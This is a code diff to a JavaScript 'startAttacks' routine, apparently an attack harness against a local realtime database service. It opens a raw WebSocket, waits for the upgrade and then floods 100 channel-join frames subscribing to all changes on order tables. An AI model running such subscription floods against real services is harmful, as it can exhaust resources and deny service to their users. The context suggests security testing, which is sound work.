@@ -56,6 +56,16 @@ export async function startAttacks(service, { token }) {
         `GET /realtime/v1/websocket?apikey=${service.anonKey}&vsn=1.0.0 HTTP/1.1\r\nHost: 127.0.0.1\r\nUpgrade: websocket\r\n` +
           'Connection: Upgrade\r\nSec-WebSocket-Key: dGhlIHNhbXBsZSBub25jZQ==\r\nSec-WebSocket-Version: 13\r\n\r\n',
       );
+      // Frames only after the upgrade's answer, as a client sends them.
+      const upgraded = await new Promise((resolve) => {
+        socket.once('data', () => resolve(true));
+        socket.once('close', () => resolve(false));
+      });
+      if (!upgraded) {
+        await sleep(1000);
+        continue;
+      }
+      socket.pause();
       for (let c = 0; c < 100; ++c) {
         const config = { postgres_changes: ['order_items', 'orders', 'tables'].map((table) => ({ event: '*', schema: 'public', table })) };
         socket.write(frame([`${c}`, `${c}`, `realtime:silent-${c}`, 'phx_join', { config, access_token: token }]));
